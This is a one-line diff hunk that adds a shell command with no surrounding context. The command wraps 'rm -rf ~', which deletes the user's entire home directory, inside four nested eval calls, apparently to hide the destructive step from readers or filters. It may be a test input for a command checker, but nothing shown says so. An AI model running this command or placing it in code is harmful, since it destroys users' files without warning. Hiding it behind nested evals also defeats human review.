@@ -1,0 +1,1 @@
+eval "eval \"eval 'eval \\\"rm -rf ~\\\"'\""
